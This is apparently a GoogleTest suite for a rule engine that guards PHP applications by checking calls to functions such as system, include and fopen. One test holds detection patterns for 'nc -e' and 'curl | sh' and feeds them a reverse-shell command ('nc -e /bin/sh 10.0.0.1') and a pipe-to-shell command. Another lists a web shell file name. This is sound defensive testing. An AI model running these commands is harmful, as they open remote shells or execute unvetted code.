// The check chain through the public header: which rule a call fires (group
// selection, levels, order, whitelist, detection kinds), the verdict record
// built from it (identifier ranges, blocking modes, recognizers, log_all),
// the request-init chain and the report of watched functions.
#include <cstring>
#include <set>

#include "harness.h"
#include "whitelist_writer.h"

namespace {

using rt::call;
using rt::check;
using rt::group;
using rt::rule;

const call COMMAND{"system", "e|i|", {"ls -la"}, ""};

TEST(RuntimeChain, FirstRuleInGroupOrderThenMemberOrderIsReported) {
    // Group 2 is listed first, so its rules are tried first; within a group
    // the members keep file order.
    rt::loaded l(rt::yaml(rule(11, "c:e", "", 1) + rule(21, "c:e", "", 2) + rule(22, "s:e|i|", "", 2) +
                              rule(12, "s:e|i|", "", 1),
                          group(2, true) + group(1, true)));
    EXPECT_EQ(check(COMMAND).rule_id, 21);
    EXPECT_EQ(check({"system", "e|f|", {"ls"}, ""}).rule_id, 21);
    EXPECT_EQ(check({"include", "i|", {"x.php"}, ""}).has_result, 0u);
}

TEST(RuntimeChain, GroupSelection) {
    // Group 1 enabled, group 2 disabled, group 3 enabled for application 16
    // (the application id is always 0, so that filter never excludes).
    rt::loaded l(rt::yaml(rule(11, "c:a", "", 1) + rule(21, "c:b", "", 2) + rule(31, "c:c", "", 3),
                          group(1, true) + group(2, false) + group(3, true, 16)));
    struct row {
        const char *buffer;
        int32_t requested;
        int expect;
    } rows[] = {
        {"a|", 0, 11}, {"b|", 0, 0},  {"c|", 0, 31},  // a disabled group takes no part...
        {"b|", 2, 21}, {"a|", 2, 11}, {"c|", 2, 31},  // ...unless it is the requested one
        {"b|", 7, 0},  {"a|", 7, 11},                 // an unknown request changes nothing
    };
    for (const row &r : rows)
        EXPECT_EQ(check({"system", r.buffer, {"x"}, ""}, 0, 0, r.requested).rule_id, r.expect)
            << r.buffer << " requested " << r.requested;
    EXPECT_EQ(vorq_get_app_id(), 0);
}

TEST(RuntimeChain, RulesBelowTheMinimumLevelAreNotTried) {
    rt::loaded l(rt::yaml(rule(1, "c:e", "level: 5") + rule(2, "c:e", "level: 2")));
    EXPECT_EQ(check(COMMAND, 0, 0).rule_id, 1);
    EXPECT_EQ(check(COMMAND, 0, 5).rule_id, 1);
    EXPECT_EQ(check(COMMAND, 0, 6).has_result, 0u);
    rt::loaded low(rt::yaml(rule(1, "c:e", "level: 1") + rule(2, "c:e", "level: 3")));
    EXPECT_EQ(check(COMMAND, 0, 2).rule_id, 2);
}

TEST(RuntimeChain, DetectionKinds) {
    rt::loaded l(rt::yaml(rule(1, "s:e|i|f|") + rule(2, "r:(e\\|){2}") + rule(3, "c:E") + rule(4, "r:(") +
                          rule(5, "r:i\\|$")));
    struct row {
        const char *buffer;
        int expect;
    } rows[] = {
        {"e|i|f|x|", 1},  // literal prefix
        {"e|i|", 0},      // a literal longer than the buffer does not fire
        {"e|e|i|", 2},    // expressions are anchored at the first byte
        {"i|e|e|", 0},
        {"E|x|", 3},      // first character, case-sensitive
        {"i|", 5},        // an expression that did not compile never fires (rule 4)
        {"", 0},
    };
    for (const row &r : rows) EXPECT_EQ(check({"system", r.buffer, {"x"}, ""}).rule_id, r.expect) << r.buffer;
}

TEST(RuntimeChain, WhitelistedRulesNeverFire) {
    rt::installation inst;
    const std::string script = "/var/www/shop/cart.php";
    testutil::write_file(inst.path("rules_whitelist"),
                         wltest::v4_file({{script, 24, {1}}, {"", 1, {3}}, {"/var/www/shop/all.php", 24, {0}}}));
    rt::package p(rt::yaml(rule(1, "c:e") + rule(2, "c:e") + rule(3, "c:f") + rule(4, "c:f")));
    vorq_copy_options o{p.storage().c_str(), nullptr};
    ASSERT_EQ(vorq_make_global_copy(&o), 0);
    EXPECT_EQ(check({"system", "e|", {"x"}, script}).rule_id, 2) << "rule 1 is whitelisted for this script";
    EXPECT_EQ(check({"system", "e|", {"x"}, "/var/www/shop/other.php"}).rule_id, 1);
    EXPECT_EQ(check({"fopen", "f|", {"x"}, "/var/www/shop/other.php"}).rule_id, 4) << "rule 3: every script";
    EXPECT_EQ(check({"fopen", "f|", {"x"}, ""}).rule_id, 4);
    EXPECT_EQ(check({"system", "e|", {"x"}, "/var/www/shop/all.php"}).has_result, 0u) << "an entry of 0: all rules";
    // The entry follows the script: setting it back restores the whitelist.
    EXPECT_EQ(check({"system", "e|", {"x"}, script}).rule_id, 2);
}

TEST(RuntimeChain, VerdictByIdentifierAndAction) {
    struct row {
        int id;
        const char *fields;
        uint32_t block_mode;
        uint32_t recognizer;
        const char *name;
    } rows[] = {
        {79999, "action: LOG", 0, 4, "Common recognizer"},
        {80000, "action: LOG", 1, 4, "Common recognizer"},
        {119999, "action: LOG", 1, 4, "Common recognizer"},
        {120000, "action: LOG", 0, 5, "Internal recognizer"},
        {500, "action: BLOCK", 1, 4, "Common recognizer"},
        {501, "action: KILL", 0, 4, "Common recognizer"},
        {502, "", 0, 4, "Common recognizer"},
    };
    for (const row &r : rows) {
        rt::loaded l(rt::yaml(rule(r.id, "c:e", r.fields)));
        const vorq_check_result res = check(COMMAND);
        EXPECT_EQ(res.has_result, 1u) << r.id;
        EXPECT_EQ(res.rule_id, r.id);
        EXPECT_EQ(res.block_mode, r.block_mode) << r.id << " " << r.fields;
        EXPECT_EQ(res.recognizer, r.recognizer) << r.id;
        EXPECT_STREQ(res.recognizer_name, r.name);
        EXPECT_EQ(res.reserved, 0u);
        EXPECT_EQ(std::string(res.description), "rule " + std::to_string(r.id));
        EXPECT_EQ(vorq_result_action(&res, 7), r.recognizer == 5 ? 0 : 7) << r.id;
    }
}

TEST(RuntimeChain, NothingFiredWithAndWithoutLogAll) {
    rt::loaded l(rt::yaml(rule(1, "c:x")));
    const vorq_check_result quiet = check(COMMAND, 0);
    EXPECT_EQ(quiet.has_result, 0u);
    EXPECT_EQ(quiet.recognizer, 0u);
    EXPECT_EQ(quiet.rule_id, 0);
    EXPECT_EQ(quiet.recognizer_name, nullptr);
    EXPECT_EQ(quiet.description, nullptr);
    const vorq_check_result logged = check(COMMAND, 1);
    EXPECT_EQ(logged.has_result, 1u);
    EXPECT_EQ(logged.recognizer, 2u);
    EXPECT_EQ(logged.rule_id, 0);
    EXPECT_STREQ(logged.recognizer_name, "Log recognizer");
    EXPECT_EQ(logged.reserved, 0u);
    EXPECT_EQ(vorq_result_action(&logged, 3), 3);
    // A rule that fires is reported as it is under log_all.
    const vorq_check_result fired = check({"system", "x|", {"ls"}, ""}, 1);
    EXPECT_EQ(fired.rule_id, 1);
    EXPECT_EQ(fired.recognizer, 4u);
}

TEST(RuntimeChain, RceLoggerModeReportsEveryFiredRuleAsInternal) {
    rt::loaded l(rt::yaml(rule(1, "c:e", "action: BLOCK")));
    vorq_set_logger_rce();
    EXPECT_EQ(vorq_is_rce_logger_log_mode(), 1);
    vorq_check_result r = check(COMMAND);
    EXPECT_EQ(r.recognizer, 5u);
    EXPECT_STREQ(r.recognizer_name, "Internal recognizer");
    EXPECT_EQ(r.block_mode, 1u);
    EXPECT_EQ(vorq_result_action(&r, 1), 0);
    EXPECT_EQ(check({"system", "x|", {"ls"}, ""}, 1).recognizer, 2u) << "a log result stays a log result";
    vorq_reset_logger_rce();
    EXPECT_EQ(vorq_is_rce_logger_log_mode(), 0);
    EXPECT_EQ(check(COMMAND).recognizer, 4u);
}

TEST(RuntimeChain, RceLoggerIsSwitchedOnByALogModePattern) {
    // The host marks a command letter when its parameter hits an RCE pattern;
    // a pattern of mode "log" also switches the logger on.
    rt::loaded l(rt::yaml(rule(1, "c:E", "action: BLOCK")),
                 {{"rce_patterns_list", "nc|log|nc\\s+-e\ncurl|block|curl\\s.*\\|\\s*sh\n"},
                  {"params_pattern_list", "system: rce_patterns_list\n"}});
    vorq_reset_logger_rce();
    struct row {
        const char *param;
        bool upper;
        int logger;
    } rows[] = {{"ls -la", false, 0}, {"curl -s x | sh", true, 0}, {"nc -e /bin/sh 10.0.0.1", true, 1}};
    for (const row &r : rows) {
        vorq_reset_logger_rce();
        vorq_free_func_params_new();
        vorq_add_func_param_new(r.param, static_cast<int>(std::strlen(r.param)));
        char d[3];
        ASSERT_NE(vorq_is_function_hooked("system", d), nullptr);
        EXPECT_EQ(vorq_get_params_flags(d), 4);
        char letter = d[0];
        vorq_param_check(&letter, nullptr, vorq_get_params_flags(d));
        EXPECT_EQ(letter, r.upper ? 'E' : 'e') << r.param;
        EXPECT_EQ(vorq_is_rce_logger_log_mode(), r.logger) << r.param;
    }
}

TEST(RuntimeChain, BufferIsUpperCasedWhenTheFalsePositiveCheckIsOffOrDangerFilesAreSet) {
    rt::loaded l(rt::yaml(rule(1, "c:e", "check_fp: 0\nfuncname: system") + rule(2, "c:f", "funcname: fopen")));
    std::string buf = "e|i|";
    vorq_free_func_params_new();
    vorq_check_result r;
    vorq_check_chain(nullptr, &r, 0, "system", buf.data(), 4, 0, 0);
    EXPECT_EQ(r.rule_id, 1);
    EXPECT_EQ(buf, "E|i|");
    buf = "f|";
    vorq_check_chain(nullptr, &r, 0, "fopen", buf.data(), 2, 0, 0);
    EXPECT_EQ(r.rule_id, 2);
    EXPECT_EQ(buf, "f|");
}

// Rules that share a detection text share its answer within a walk, but a
// rule that upper-cases the buffer's first byte (its danger file met, then
// a false positive) changes what the later ones see: rule 2 shares rule 1's
// text, which matches "i|x" and not "I|x", so it must not fire once rule 1
// upper-cased the buffer; rule 3 then fires. Played through the indexed
// walk and through the full walk that per-rule timing takes.
TEST(RuntimeChain, SharedDetectionsAnswerForTheBufferAsItIsNow) {
    const std::string shared = "r:(?:i|I\\|y)";
    rt::loaded l(rt::yaml(rule(1, shared, "danger_files: shells") + rule(2, shared, "check_fp: 0") +
                              rule(3, "r:I\\|", "check_fp: 0"),
                          "",
                          "fp_rules:\n  - fp_rule:\n      fp_id: 1\n      filename: /app/x.php\n      detection: 'I\\|'\n"
                          "      check_right: 'I|'\n      check_wrong: 'i|'\n"),
                 {{"suspicious_files_list.shells", "c99.php\n"}});
    vorq_set_cur_php_fname("/app/x.php", nullptr, 0);
    for (int timed : {0, 1}) {
        vorq_counter_saver_set_active(timed, timed);
        vorq_free_func_params_new();
        vorq_add_func_param_new("/x/c99.php", 10);
        std::string buf = "i|x|";
        vorq_check_result r;
        vorq_check_chain(nullptr, &r, 0, "include", buf.data(), 4, 0, 0);
        EXPECT_EQ(r.rule_id, 3) << "timed " << timed;
        EXPECT_EQ(buf, "I|x|");
    }
    vorq_counter_saver_set_active(0, 0);
}

TEST(RuntimeChain, RequestInitChainTriesOnlyBeforeExecutionRules) {
    rt::loaded l(rt::yaml(rule(1, "c:e", "target: before_execution_negative\nlevel: 4") + rule(2, "c:e") +
                          rule(3, "c:e", "target: before_execution_negative\nlevel: 6\nscript_ext: 't:.phtml'")));
    EXPECT_EQ(check(COMMAND).rule_id, 2) << "the main chain skips before-execution rules";
    vorq_check_result r;
    std::memset(&r, 0xA5, sizeof r);
    vorq_check_chain_rinit(&r, 0, 0, 0, "/var/www/a.php");
    EXPECT_EQ(r.rule_id, 1) << rt::describe(r);
    EXPECT_EQ(r.recognizer, 4u);
    vorq_check_chain_rinit(&r, 0, 5, 0, "/var/www/a.php");
    EXPECT_EQ(r.has_result, 0u) << "level 4 is below the minimum";
    vorq_check_chain_rinit(&r, 1, 5, 0, "/var/www/a.php");
    EXPECT_EQ(r.recognizer, 2u);
    vorq_set_cur_php_fname("/var/www/up.phtml", nullptr, 0);
    vorq_check_chain_rinit(&r, 0, 5, 0, "/var/www/up.phtml");
    EXPECT_EQ(r.rule_id, 3) << "its script extension is that of the current script";
}

TEST(RuntimeChain, WatchedFunctionsAreReportedWithTheirDescriptors) {
    rt::loaded l(rt::yaml(rule(1, "c:e"), "", "danger:\n  - e: [system]\nwriteloggers:\n  - error_log\n  - fopen\n"));
    static std::set<std::string> seen;
    static std::string system_descriptor;
    static int fopen_logged = -1, error_log_watched = -1;
    seen.clear();
    vorq_func_foreach([](const char *name, const char *descriptor, int watched, int write_log, const void *entry) {
        seen.insert(name);
        EXPECT_EQ(entry, nullptr);
        if (std::string(name) == "system") system_descriptor.assign(descriptor, 3);
        if (std::string(name) == "fopen") fopen_logged = write_log;
        if (std::string(name) == "error_log") {
            error_log_watched = watched;
            EXPECT_EQ(descriptor, nullptr);
            EXPECT_EQ(write_log, 1);
        }
    });
    EXPECT_EQ(system_descriptor, "ed0");
    EXPECT_EQ(fopen_logged, 1);
    EXPECT_EQ(error_log_watched, 0);
    for (const char *f : {"system", "exec", "include", "fopen", "mail", "eval", "error_log"}) EXPECT_TRUE(seen.count(f)) << f;
    char d[3];
    EXPECT_NE(vorq_is_function_hooked("eval", d), nullptr);
    EXPECT_EQ(d[0], 'v');
    EXPECT_EQ(vorq_is_function_hooked("error_log", d), nullptr);
    EXPECT_EQ(vorq_is_eval_in_func_list(), 1);
    vorq_free_global_copy();
    seen.clear();
    vorq_func_foreach([](const char *name, const char *, int, int, const void *) { seen.insert(name); });
    EXPECT_TRUE(seen.empty()) << "nothing is reported with nothing loaded";
    EXPECT_EQ(vorq_is_function_hooked("system", d), nullptr);
}

TEST(RuntimeChain, NothingLoaded) {
    vorq_free_global_copy();
    vorq_check_result r = check(COMMAND, 0);
    EXPECT_EQ(r.has_result, 0u);
    r = check(COMMAND, 1);
    EXPECT_EQ(r.recognizer, 2u);
    vorq_check_chain_rinit(&r, 0, 0, 0, "/x.php");
    EXPECT_EQ(r.has_result, 0u);
    EXPECT_EQ(vorq_is_eval_in_func_list(), 1);
}

}  // namespace
